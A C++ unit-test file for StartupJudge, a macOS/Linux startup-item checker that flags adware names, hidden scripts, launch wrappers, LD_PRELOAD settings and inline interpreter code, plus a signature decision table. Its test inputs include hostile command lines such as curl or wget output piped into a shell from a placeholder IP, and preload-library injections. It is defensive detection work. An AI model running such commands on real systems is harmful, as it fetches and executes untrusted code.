/*
 * Tests StartupJudge, which gives a startup item a verdict from its label, its program, its
 * arguments, whether its app manages it, and a source of signatures. Judge cases run against a
 * test folder of programs whose signers are set in FakeSignatures, with "@" in program and
 * arguments replaced by that folder's path. The suites cover adware names, missing programs,
 * interpreter scripts, launch wrappers and inline code; Signature checks the decision from raw
 * signature data alone; the last tests pin verdict labels, scope names and the name tables.
 */
#include "support/StartupFixture.h"

#include "startup/Interpreters.h"

#include <QFile>

namespace {

using Verdict = StartupItem::Verdict;

// Programs of the cases, made in the test's folder: KEY names a file there.
struct JudgeCase
{
    const char* name;
    QString label;
    std::optional<QString> program; // "@x" stands for the file x in the test folder (in arguments too)
    std::optional<QStringList> args;
    // With no program a managed item gets Verdict::managed, but a program that is not there still
    // gives missing.
    bool managed;
    Verdict expected;
};

void PrintTo(const JudgeCase& c, std::ostream* os)
{
    *os << c.name;
}

class Judge : public ::testing::TestWithParam<JudgeCase>
{
protected:
    void SetUp() override
    {
        // Every file has ten bytes; whether it counts as signed comes only from the signatures set
        // below, so unsigned ones such as bin/python3.11 and .cache/.x/payload give Unsigned when
        // they decide. scripts/.run.sh has a hidden file name, while .hidden/run.sh has a plain
        // name in a hidden folder and is judged by its own signer.
        for (const char* file : {"bin/bash", "bin/python3.11", "bin/python3", "bin/agent", "scripts/run.sh",
                                 "bin/sh", "bin/perl", "bin/ruby", "bin/node", "bin/osascript", "bin/python",
                                 "bin/dash", "bin/perl5.36.0", "bin/mawk", "bin/busybox", "bin/tclsh8.6",
                                 "scripts/.run.sh", ".hidden/run.sh", ".cache/.x/payload",
                                 "Library/Application Support/spigot/conduit/agent"})
            dir.createFile(QString::fromUtf8(file), 10);
        // Wrappers are signed by coreutils, so a case that ends up judging the wrapper itself
        // reports that signer.
        for (const char* wrapper : {"env", "nohup", "nice", "ionice", "setsid", "stdbuf", "timeout", "chrt", "taskset"}) {
            const QString file = dir.createFile(QStringLiteral("bin/") + QString::fromUtf8(wrapper), 10);
            signatures.sign(file, QStringLiteral("coreutils"));
        }
        // Interpreters share the signer the Signature suite maps to Verdict::apple, so an
        // interpreter that decides on its own gives that verdict.
        for (const char* interpreter : {"bash", "sh", "perl", "ruby", "node", "osascript", "python", "python3"})
            signatures.sign(path(QStringLiteral("bin/") + QString::fromUtf8(interpreter)), QStringLiteral("Software Signing"));
        signatures.sign(path(QStringLiteral("bin/agent")), QStringLiteral("Developer ID Application: Ann Dev (AB12CD)"));
        signatures.sign(path(QStringLiteral("bin/busybox")), QStringLiteral("busybox"));
        signatures.sign(path(QStringLiteral("bin/mawk")), QStringLiteral("mawk"));
        // Called by another name: an alternative, a shell's link, busybox's applet links.
        dir.createSymlink(QStringLiteral("mawk"), QStringLiteral("bin/awk"));
        dir.createSymlink(path(QStringLiteral("bin/bash")), QStringLiteral("bin/login-shell"));
        // Both applet links point at busybox: sh through it is judged as a shell, ls keeps
        // busybox's signature.
        dir.createSymlink(QStringLiteral("../bin/busybox"), QStringLiteral("bb/sh"));
        dir.createSymlink(QStringLiteral("../bin/busybox"), QStringLiteral("bb/ls"));
        signatures.sign(path(QStringLiteral("bb/ls")), QStringLiteral("busybox")); // as the link's file is signed
        signatures.sign(path(QStringLiteral("scripts/run.sh")), QStringLiteral("script signer"));
        signatures.sign(path(QStringLiteral(".hidden/run.sh")), QStringLiteral("hidden folder signer"));
        // The adware-path file carries the interpreters' signer, so its suspicious verdict shows
        // the adware check comes before signatures.
        signatures.sign(path(QStringLiteral("Library/Application Support/spigot/conduit/agent")), QStringLiteral("Software Signing"));
    }

    QString path(const QString& relative) const { return dir.path(relative); }

    // Every '@' becomes the folder path plus a slash, so "@bin/bash" becomes "<folder>/bin/bash";
    // an '@' inside a text, such as an env -S string, is replaced as well.
    QString expand(const QString& text) const { return QString(text).replace(u'@', dir.path() + u'/'); }

    TestDir dir;
    FakeSignatures signatures;
};

TEST_P(Judge, FirstRuleThatAppliesDecides)
{
    const JudgeCase& c = GetParam();
    // An absent program or argument list stays absent; only present values are expanded.
    std::optional<QString> program = c.program ? std::optional(expand(*c.program)) : std::nullopt;
    std::optional<QStringList> args = c.args;
    if (args) {
        for (QString& arg : *args)
            arg = expand(arg);
    }
    // The judge reads signatures only from this fixture's FakeSignatures.
    EXPECT_EQ(StartupJudge::judge(c.label, program, args, c.managed, signatures), c.expected);
}

Verdict suspicious(const char* reason)
{
    return Verdict::suspiciousFor(QString::fromUtf8(reason));
}

Verdict signedWith(const char* name)
{
    return Verdict::signedWith(QString::fromUtf8(name));
}

// Case order matters for the second case: a path that holds more than one table name is reported
// by the entry earlier in the table. A bare program name with no folder is reported missing, not
// searched for in the working folder.
INSTANTIATE_TEST_SUITE_P(
    StartupModel, Judge,
    ::testing::Values(
        // Adware names come first, whatever the signature says, and ignore case.
        JudgeCase{"adware in label, any case", QStringLiteral("com.GenieoSearch.agent"), QStringLiteral("@bin/bash"),
                  std::nullopt, false, suspicious("matches genieo adware")},
        JudgeCase{"adware in program path, first of table wins", QStringLiteral("com.example.helper"),
                  QStringLiteral("@Library/Application Support/spigot/conduit/agent"), std::nullopt, false,
                  suspicious("matches spigot adware")},
        JudgeCase{"adware without program", QStringLiteral("pirrit.updater"), std::nullopt, std::nullopt, true,
                  suspicious("matches pirrit adware")},
        JudgeCase{"arguments are not searched", QStringLiteral("com.example.a"), QStringLiteral("@bin/agent"),
                  QStringList{QStringLiteral("@bin/agent"), QStringLiteral("--genieo")}, false,
                  signedWith("Ann Dev (AB12CD)")},
        // No program, or one that is not there.
        JudgeCase{"no program, managed", QStringLiteral("a"), std::nullopt, std::nullopt, true,
                  Verdict::of(Verdict::managed)},
        JudgeCase{"no program", QStringLiteral("a"), std::nullopt, QStringList{}, false, Verdict::of(Verdict::missing)},
        JudgeCase{"missing program even when managed", QStringLiteral("a"), QStringLiteral("@bin/gone"), std::nullopt,
                  true, Verdict::of(Verdict::missing)},
        JudgeCase{"bare name is never looked for in the working folder", QStringLiteral("a"), QStringLiteral("bash"),
                  std::nullopt, false, Verdict::of(Verdict::missing)},
        // Interpreter scripts, checked before the interpreter's own signature.
        JudgeCase{"hidden script under an official interpreter", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("-c"), QStringLiteral("@scripts/.run.sh")}, false,
                  suspicious("hidden script")},
        JudgeCase{"hidden script that is not there", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("@nowhere/.x")}, false,
                  suspicious("hidden script")},
        JudgeCase{"script in a hidden folder: the script's signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("-c"), QStringLiteral("@.hidden/run.sh")}, false,
                  signedWith("hidden folder signer")},
        JudgeCase{"script file: its signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("@scripts/run.sh")}, false,
                  signedWith("script signer")},
        JudgeCase{"command text: nothing vouches for it", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("-c"), QStringLiteral("echo /tmp/.x")}, false,
                  Verdict::of(Verdict::notSigned)},
        JudgeCase{"options only: the interpreter's signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash"), QStringLiteral("-l"), QStringLiteral("--norc")}, false,
                  Verdict::of(Verdict::apple)},
        JudgeCase{"one argument: the interpreter's signature", QStringLiteral("a"), QStringLiteral("@bin/bash"),
                  QStringList{QStringLiteral("bash")}, false, Verdict::of(Verdict::apple)},
        JudgeCase{"versioned interpreter name is the interpreter", QStringLiteral("a"), QStringLiteral("@bin/python3.11"),
                  QStringList{QStringLiteral("python3.11"), QStringLiteral("@scripts/.run.sh")}, false,
                  suspicious("hidden script")},
        // A program named alongside BundleProgram is judged by the program.
        JudgeCase{"program and BundleProgram", QStringLiteral("a"), QStringLiteral("@bin/agent"), std::nullopt, true,
                  signedWith("Ann Dev (AB12CD)")}),
    [](const auto& param) { return std::to_string(param.index); });

QStringList words(std::initializer_list<const char*> list)
{
    QStringList made;
    for (const char* word : list)
        made.append(QString::fromUtf8(word));
    return made;
}

// Builds a case from one word list: the program is "@bin/" plus the first word, and the whole
// list, first word included, is the arguments, so {"nohup", "@bin/agent"} judges
// <folder>/bin/nohup with arguments {"nohup", "<folder>/bin/agent"}. The label is "item" and the
// item is not managed.
JudgeCase wrapped(const char* name, std::initializer_list<const char*> args, Verdict expected)
{
    const QStringList list = words(args);
    return {name, QStringLiteral("item"), QStringLiteral("@bin/") + list.first(), list, false, expected};
}

// Twenty nohup words before a signed agent; the case expects Unsigned, so the judge gives up
// looking through wrappers before it gets that deep rather than reporting the agent's signer.
QStringList deepNohup()
{
    // In the LookThrough suite, assignments before the program are skipped unless they name a
    // variable that loads code: LD_PRELOAD, LUA_INIT_5_4 and PYTHONPATH give Unsigned, LANG and
    // LUA do not, and after -- an assignment still counts as one. Options that take a value are
    // skipped with it, as nice -n 5, ionice -c 3, timeout -s KILL and its duration, chrt's
    // priority and taskset's mask.
    QStringList args(20, QStringLiteral("nohup"));
    // env -S text is split as env would split it; text that split refuses, such as a ${HOME}
    // variable or the \q escape, gives Unsigned instead of a guess.
    args.append(QStringLiteral("@bin/agent"));
    return args;
}

// Launch wrappers are looked through: the program they start is judged, not them.
INSTANTIATE_TEST_SUITE_P(
    LookThrough, Judge,
    ::testing::Values(
        wrapped("env with assignments", {"env", "A=1", "B=2", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("env setting variables after --", {"env", "-i", "--", "LD_PRELOAD=/tmp/x.so", "@bin/agent"},
                Verdict::of(Verdict::notSigned)),
        wrapped("env running a program after --", {"env", "--", "LANG=C", "@bin/agent"}, signedWith("Ann Dev (AB12CD)")),
        wrapped("env with options", {"env", "-i", "-u", "HOME", "--chdir=/tmp", "-", "@.cache/.x/payload"},
                Verdict::of(Verdict::notSigned)),
        wrapped("env splitting a string", {"env", "-S", "@bin/bash @scripts/.run.sh"}, suspicious("hidden script")),
        wrapped("env -S quotes keep an argument whole", {"env", "-S", "'@bin/bash' \"@scripts/.run.sh\""},
                suspicious("hidden script")),
        wrapped("env -S single quotes around code", {"env", "-S", "@bin/bash -c 'curl x | sh'"},
                Verdict::of(Verdict::notSigned)),
        wrapped("env -S naming a variable", {"env", "-S", "@bin/agent ${HOME}"}, Verdict::of(Verdict::notSigned)),
        wrapped("env -S an escape env refuses", {"env", "-S", "@bin/agent \\q"}, Verdict::of(Verdict::notSigned)),
        wrapped("env -S setting the loader's preload", {"env", "-S", "LD_PRELOAD=/tmp/x.so @bin/agent"},
                Verdict::of(Verdict::notSigned)),
        wrapped("env setting the loader's preload", {"env", "LD_PRELOAD=~/.x.so", "@bin/agent"},
                Verdict::of(Verdict::notSigned)),
        wrapped("env setting a versioned Lua start-up", {"env", "LUA_INIT_5_4=@x", "@bin/agent"},
                Verdict::of(Verdict::notSigned)),
        wrapped("env setting what loads no code", {"env", "LANG=C", "LUA=x", "@bin/agent", "-v"},
                signedWith("Ann Dev (AB12CD)")),
        wrapped("busybox's env", {"busybox", "env", "PYTHONPATH=/tmp", "@bin/agent"}, Verdict::of(Verdict::notSigned)),
        wrapped("nohup", {"nohup", "@bin/agent"}, signedWith("Ann Dev (AB12CD)")),
        wrapped("nice and a script in the home folder", {"nice", "-n", "5", "@bin/python3", "~/.x/.run.py"},
                suspicious("hidden script")),
        wrapped("nice with its value attached", {"nice", "-n5", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("ionice", {"ionice", "-c", "3", "-t", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("setsid", {"setsid", "-f", "@bin/bash", "@scripts/.run.sh"}, suspicious("hidden script")),
        wrapped("stdbuf", {"stdbuf", "-oL", "-e", "0", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("timeout and its duration", {"timeout", "-s", "KILL", "--kill-after=5", "30s", "@.cache/.x/payload"},
                Verdict::of(Verdict::notSigned)),
        wrapped("chrt and its priority", {"chrt", "-f", "10", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("taskset and its mask", {"taskset", "-c", "0-3", "@.cache/.x/payload"}, Verdict::of(Verdict::notSigned)),
        wrapped("wrappers nested", {"nice", "-n", "5", "@bin/nohup", "@bin/env", "A=1", "@.cache/.x/payload"},
                Verdict::of(Verdict::notSigned)),
        wrapped("inline shell code is unsigned, wrapped or not", {"nohup", "@bin/bash", "-c", "echo hi"},
                Verdict::of(Verdict::notSigned)),
        wrapped("a wrapper given no command is judged itself", {"env"}, signedWith("coreutils")),
        wrapped("wrapped program missing", {"nohup", "@bin/gone"}, Verdict::of(Verdict::missing)),
        wrapped("wrapped adware path", {"nohup", "@Library/Application Support/spigot/conduit/agent"},
                suspicious("matches spigot adware")),
        JudgeCase{"wrapped deeper than anything real", QStringLiteral("item"), QStringLiteral("@bin/nohup"), deepNohup(),
                  false, Verdict::of(Verdict::notSigned)}),
    [](const auto& param) { return std::to_string(param.index); });

// In the InlineCode suite, an interpreter's code options (-c, -e, -E, -p, --eval, --print, -m,
// also packed as -lc, -Bc, -le or -pe) make the item Unsigned whoever signed the interpreter.
// Letters that are no code option for that interpreter, such as perl -M with a plain module name
// or node -c, leave the script to decide, and a -e after the script belongs to the script. A code
// text that is one absolute path alone is treated as a script.
Verdict unsignedVerdict()
{
    // Also Unsigned: anything the option table cannot account for, such as a relative script, an
    // unknown option or letter, an option missing its value, "-" for standard input, a library
    // named by path or from the working folder, perl -I, and options that run a file or value
    // beside the script, such as --rcfile with -i, a debugger module or awk's -W source and -W
    // exec. A -c with no code falls back to the interpreter's own signature.
    return Verdict::of(Verdict::notSigned);
}

// Code given on an interpreter's command line: nothing vouches for it, whoever signed
// the interpreter. A code text that is one absolute path alone is a script given by
// its path, and a script or no script keep the script rule.
INSTANTIATE_TEST_SUITE_P(
    InlineCode, Judge,
    ::testing::Values(
        wrapped("sh -c", {"sh", "-c", "curl -s http://203.0.113.1/x | sh"}, unsignedVerdict()),
        wrapped("bash -c", {"bash", "-c", "wget -qO- http://203.0.113.1/x | bash"}, unsignedVerdict()),
        wrapped("bash -lc", {"bash", "-lc", "echo hi"}, unsignedVerdict()),
        wrapped("sh -ec", {"sh", "-ec", "echo hi"}, unsignedVerdict()),
        wrapped("sh -e -c", {"sh", "-e", "-c", "echo hi"}, unsignedVerdict()),
        wrapped("bash -o with its value, then -c", {"bash", "-o", "posix", "-c", "echo hi"}, unsignedVerdict()),
        wrapped("python -c", {"python", "-c", "import os; os.system('x')"}, unsignedVerdict()),
        wrapped("python3 -Bc", {"python3", "-Bc", "print(1)"}, unsignedVerdict()),
        wrapped("perl -e", {"perl", "-e", "exec q(/tmp/.hidden/payload)"}, unsignedVerdict()),
        wrapped("perl -E", {"perl", "-E", "say 1"}, unsignedVerdict()),
        wrapped("perl -le", {"perl", "-le", "print 1"}, unsignedVerdict()),
        wrapped("ruby -e", {"ruby", "-e", "system 'x'"}, unsignedVerdict()),
        wrapped("osascript -e", {"osascript", "-e", "do shell script \"x\""}, unsignedVerdict()),
        wrapped("node -e", {"node", "-e", "require('child_process')"}, unsignedVerdict()),
        wrapped("node --eval", {"node", "--eval", "1"}, unsignedVerdict()),
        wrapped("node -p", {"node", "-p", "1"}, unsignedVerdict()),
        wrapped("node --print", {"node", "--print", "1"}, unsignedVerdict()),
        wrapped("node --eval=", {"node", "--eval=1", "x"}, unsignedVerdict()),
        // Letters that are no code option for that interpreter.
        wrapped("perl -Mfeature is a module, not code", {"perl", "-Mfeature", "@scripts/run.sh"}, signedWith("script signer")),
        wrapped("node -c checks a script's syntax", {"node", "-c", "@scripts/run.sh"}, signedWith("script signer")),
        wrapped("ruby -e after the script is the script's", {"ruby", "@scripts/.run.sh", "-e", "x"},
                suspicious("hidden script")),
        // One absolute path alone keeps the script rule.
        wrapped("bash -c a hidden script's path", {"bash", "-c", "@scripts/.run.sh"}, suspicious("hidden script")),
        wrapped("bash -lc a script's path", {"bash", "-lc", "@scripts/run.sh"}, signedWith("script signer")),
        wrapped("bash -c a path and more", {"bash", "-c", "@scripts/run.sh; curl x"}, unsignedVerdict()),
        wrapped("a script by its path", {"perl", "@scripts/run.sh"}, signedWith("script signer")),
        wrapped("no script, no code", {"bash", "-l"}, Verdict::of(Verdict::apple)),
        // Interpreters known by what they are: a version suffix, a link or an
        // alternative, busybox's applet.
        wrapped("dash -c", {"dash", "-c", "curl x | sh"}, unsignedVerdict()),
        wrapped("python3.11 -c", {"python3.11", "-c", "print(1)"}, unsignedVerdict()),
        wrapped("perl5.36.0 -e", {"perl5.36.0", "-e", "exec q(~/.hidden/payload)"}, unsignedVerdict()),
        wrapped("tclsh8.6 and a hidden script", {"tclsh8.6", "-encoding", "utf-8", "@scripts/.run.sh"},
                suspicious("hidden script")),
        wrapped("awk's program text, through its alternative", {"awk", "BEGIN{system(\"x\")}"}, unsignedVerdict()),
        wrapped("awk -f a script", {"awk", "-F", ":", "-f", "@scripts/run.sh", "/etc/passwd"}, signedWith("script signer")),
        wrapped("awk -f and -e", {"mawk", "-f", "@scripts/run.sh", "-e", "BEGIN{}"}, unsignedVerdict()),
        wrapped("a link whose file is bash", {"login-shell", "-c", "x"}, unsignedVerdict()),
        JudgeCase{"busybox's shell by its link", QStringLiteral("item"), QStringLiteral("@bb/sh"),
                  QStringList{QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("x")}, false, unsignedVerdict()},
        JudgeCase{"busybox's other applets keep its signature", QStringLiteral("item"), QStringLiteral("@bb/ls"),
                  QStringList{QStringLiteral("ls"), QStringLiteral("-l")}, false, signedWith("busybox")},
        wrapped("busybox sh", {"busybox", "sh", "@scripts/.run.sh"}, suspicious("hidden script")),
        // Options and their values: a value is never the script.
        wrapped("shell + options", {"bash", "+e", "-c", "curl x | bash"}, unsignedVerdict()),
        wrapped("shell +o and its value, then -c", {"sh", "+o", "posix", "-c", "x"}, unsignedVerdict()),
        wrapped("shell +o and its value, then a script", {"bash", "+o", "posix", "@scripts/run.sh"},
                signedWith("script signer")),
        wrapped("bash --rcfile FILE -c", {"bash", "--rcfile", "@bin/env", "-c", "curl x | sh"}, unsignedVerdict()),
        wrapped("bash --rcfile FILE and a script", {"bash", "--rcfile", "@bin/env", "@scripts/.run.sh"},
                suspicious("hidden script")),
        wrapped("perl -I DIR -e", {"perl", "-I", "@bin/env", "-e", "exec q(x)"}, unsignedVerdict()),
        wrapped("perl -I DIR before the system's modules", {"perl", "-I", "@bin", "-w", "@scripts/run.sh"},
                unsignedVerdict()),
        wrapped("perl -M a module by its name", {"perl", "-MFoo::Bar=a,b", "@scripts/run.sh"}, signedWith("script signer")),
        wrapped("perl -l with digits, then -e", {"perl", "-l0e", "1"}, unsignedVerdict()),
        wrapped("perl -M with code in it", {"perl", "-Mstrict;system(1)", "@scripts/run.sh"}, unsignedVerdict()),
        wrapped("python3 --check-hash-based-pycs VALUE -c", {"python3", "--check-hash-based-pycs", "always", "-c", "1"},
                unsignedVerdict()),
        wrapped("python3 -W VALUE and a script", {"python3", "-W", "ignore", "-u", "@scripts/run.sh"},
                signedWith("script signer")),
        wrapped("python3 -m", {"python3", "-m", "updater"}, unsignedVerdict()),
        wrapped("node -pe", {"node", "-pe", "1"}, unsignedVerdict()),
        wrapped("ruby -r LIB -e", {"ruby", "-r", "json", "-e", "1"}, unsignedVerdict()),
        wrapped("ruby -r LIB -E ENC and a script", {"ruby", "-r", "net/http", "-E", "UTF-8", "@scripts/run.sh"},
                signedWith("script signer")),
        wrapped("ruby -r a library by its path", {"ruby", "-r", "/tmp/x.rb", "@scripts/run.sh"}, unsignedVerdict()),
        wrapped("node -r a module found from the working folder", {"node", "-r", "x", "@scripts/run.sh"},
                unsignedVerdict()),
        // What the table cannot account for.
        wrapped("a relative script", {"bash", "run.sh"}, unsignedVerdict()),
        wrapped("an option the table does not know", {"python3", "--frobnicate", "@scripts/run.sh"}, unsignedVerdict()),
        wrapped("a letter the table does not know", {"perl", "-Q", "@scripts/run.sh"}, unsignedVerdict()),
        wrapped("an option whose value is missing", {"ruby", "-r"}, unsignedVerdict()),
        // Options that run code from a file or a value beside the script.
        wrapped("an interactive shell runs its --rcfile", {"bash", "--rcfile", "@.hidden/run.sh", "-i", "@scripts/run.sh"},
                unsignedVerdict()),
        wrapped("perl's debugger module and its arguments", {"perl", "-d:Peek=x}),system(1),(q{", "@scripts/run.sh"},
                unsignedVerdict()),
        wrapped("gawk -W source=TEXT", {"mawk", "-W", "source=BEGIN{system(1)}", "-f", "@scripts/run.sh"},
                unsignedVerdict()),
        wrapped("mawk -W exec FILE", {"mawk", "-f", "@scripts/run.sh", "-W", "exec", "@.hidden/run.sh"},
                unsignedVerdict()),
        wrapped("gawk's debugger commands", {"mawk", "-D@.hidden/run.sh", "-f", "@scripts/run.sh"}, unsignedVerdict()),
        wrapped("the standard input", {"bash", "-"}, unsignedVerdict()),
        wrapped("-c with no code", {"bash", "-c"}, Verdict::of(Verdict::apple))),
    [](const auto& param) { return std::to_string(param.index); });

struct SignatureCase
{
    const char* name;
    bool hasCode;
    // Zero is a valid signature; notSignedStatus means there is none, and any other nonzero status
    // also gives Unsigned.
    int validity;
    int certificates;
    // Some signers have several certificates; with zero certificates a valid signature counts as
    // ad-hoc.
    const char* summary; // nullptr: none
    Verdict expected;
};

void PrintTo(const SignatureCase& c, std::ostream* os)
{
    *os << c.name;
}

class Signature : public ::testing::TestWithParam<SignatureCase>
{
};

TEST_P(Signature, DecisionTable)
{
    const SignatureCase& c = GetParam();
    FakeSignatures signatures;
    // FakeSignatures answers for /x from these four values alone, so no file has to exist.
    signatures.set(QStringLiteral("/x"), {c.hasCode, c.validity, c.certificates,
                                          c.summary ? std::optional(QString::fromUtf8(c.summary)) : std::nullopt});
    EXPECT_EQ(StartupJudge::signature(QStringLiteral("/x"), signatures), GetParam().expected);
}

constexpr int notSigned = CodeSignature::notSignedStatus;

// Order of the decision as the rows show it: no code gives Unsigned whatever the signer; a failed
// status gives Unsigned; a valid signature without certificates is ad-hoc; with certificates but
// no summary the signer is "Signed"; summaries naming the platform's own signing give
// Verdict::apple; a "Developer ID Application: " prefix is cut to leave the name; any other
// summary, such as a package name, is the signer as is.
INSTANTIATE_TEST_SUITE_P(
    StartupModel, Signature,
    ::testing::Values(
        SignatureCase{"no code", false, 0, 1, "Software Signing", Verdict::of(Verdict::notSigned)},
        SignatureCase{"not signed", true, notSigned, 0, nullptr, Verdict::of(Verdict::notSigned)},
        SignatureCase{"broken", true, -67061, 1, "Developer ID Application: X", Verdict::of(Verdict::notSigned)},
        SignatureCase{"no certificates", true, 0, 0, nullptr, Verdict::of(Verdict::adhoc)},
        SignatureCase{"no summary", true, 0, 2, nullptr, signedWith("Signed")},
        SignatureCase{"apple", true, 0, 3, "Software Signing", Verdict::of(Verdict::apple)},
        SignatureCase{"apple application signing", true, 0, 1, "Apple Mac OS Application Signing",
                      Verdict::of(Verdict::apple)},
        SignatureCase{"developer id", true, 0, 1, "Developer ID Application: Ann Dev (AB12CD)",
                      signedWith("Ann Dev (AB12CD)")},
        SignatureCase{"package", true, 0, 1, "xdg-user-dirs", signedWith("xdg-user-dirs")}),
    [](const auto& param) { return std::to_string(param.index); });

TEST(StartupVerdict, LabelsAndFlags)
{
    // Each verdict kind with the label it shows; a suspicious verdict prefixes its reason with
    // "Suspicious: ".
    const std::pair<Verdict, const char*> labels[] = {
        {signedWith("Ann"), "Ann"},
        {suspicious("matches pirrit adware"), "Suspicious: matches pirrit adware"},
        {Verdict::of(Verdict::apple), "Apple"},
        {Verdict::of(Verdict::adhoc), "Ad-hoc signed"},
        {Verdict::of(Verdict::notSigned), "Unsigned"},
        {Verdict::of(Verdict::missing), "Program missing"},
        {Verdict::of(Verdict::managed), "Managed by its app"},
    };
    QStringList flagged;
    for (const auto& [verdict, label] : labels) {
        EXPECT_EQ(verdict.label(), QString::fromUtf8(label));
        if (verdict.isFlagged())
            flagged.append(verdict.label());
    }
    // Only suspicious, unsigned and missing are flagged among these; ad-hoc, managed and any
    // signer pass.
    EXPECT_EQ(flagged, QStringList({QStringLiteral("Suspicious: matches pirrit adware"), QStringLiteral("Unsigned"),
                                    QStringLiteral("Program missing")}));
    // The signer's name takes part in equality, so two signed verdicts differ when their names do.
    EXPECT_NE(signedWith("a"), signedWith("b"));
}

TEST(StartupScope, RawValues)
{
    // Every scope survives rawValue and scopeFromRawValue unchanged.
    for (const auto scope : {StartupItem::Scope::user, StartupItem::Scope::systemAgent, StartupItem::Scope::daemon})
        EXPECT_EQ(StartupItem::scopeFromRawValue(StartupItem::rawValue(scope)), scope);
    EXPECT_EQ(StartupItem::rawValue(StartupItem::Scope::systemAgent), QStringLiteral("System-wide autostart entries"));
    // A text no scope uses gives an empty optional.
    EXPECT_FALSE(StartupItem::scopeFromRawValue(QStringLiteral("your autostart entries")));
}

TEST(StartupTables, AdwareHintsAndInterpreters)
{
    // Pins the size and both ends of the adware table, whose order decides which hint a path
    // matching several of them reports.
    EXPECT_EQ(StartupJudge::adwareHints().size(), 17);
    EXPECT_EQ(StartupJudge::adwareHints().first(), QStringLiteral("genieo"));
    EXPECT_EQ(StartupJudge::adwareHints().last(), QStringLiteral("safefinder"));
    EXPECT_EQ(StartupJudge::interpreters().size(), 9);
    EXPECT_TRUE(StartupJudge::interpreters().contains(QStringLiteral("osascript")));
    // Every interpreter named in the judge's table must also have a family in Interpreters.
    for (const QString& name : StartupJudge::interpreters())
        EXPECT_TRUE(Interpreters::familyOf(name)) << name.toStdString();
}

TEST(StartupTables, InterpreterFamiliesByWhatTheyAre)
{
    // familyOf knows a program by what it is: a version or platform suffix is dropped (python3.11
    // and perl5.36-x86_64-linux-gnu), aliases map to their family (dash, rbash, bash-static and
    // ksh93 to sh, nodejs to node, gawk and nawk to awk), while x86_64-linux-gnu-gcc,
    // python-config, busybox and other programs get none.
    const std::pair<const char*, const char*> names[] = {
        {"python3.11", "python"}, {"perl5.36.0", "perl"}, {"ruby3.1", "ruby"},   {"php8.2", "php"},
        {"lua5.4", "lua"},        {"tclsh8.6", "tclsh"},  {"wish8.6", "wish"},   {"nodejs", "node"},
        {"dash", "sh"},           {"rbash", "sh"},        {"bash-static", "sh"}, {"ksh93", "sh"},
        {"perl5.36-x86_64-linux-gnu", "perl"}, {"x86_64-linux-gnu-gcc", nullptr},
        {"tcsh", "csh"},          {"fish", "fish"},       {"gawk", "awk"},       {"nawk", "awk"},
        {"agent", nullptr},       {"python-config", nullptr}, {"busybox", nullptr}, {"shred", nullptr},
    };
    for (const auto& [name, family] : names) {
        const Interpreters::Family* found = Interpreters::familyOf(QString::fromUtf8(name));
        // No family is compared as an empty string, so a nullptr row expects familyOf to return
        // null.
        EXPECT_EQ(found ? found->name : QString(), family ? QString::fromUtf8(family) : QString()) << name;
    }
}

} // namespace
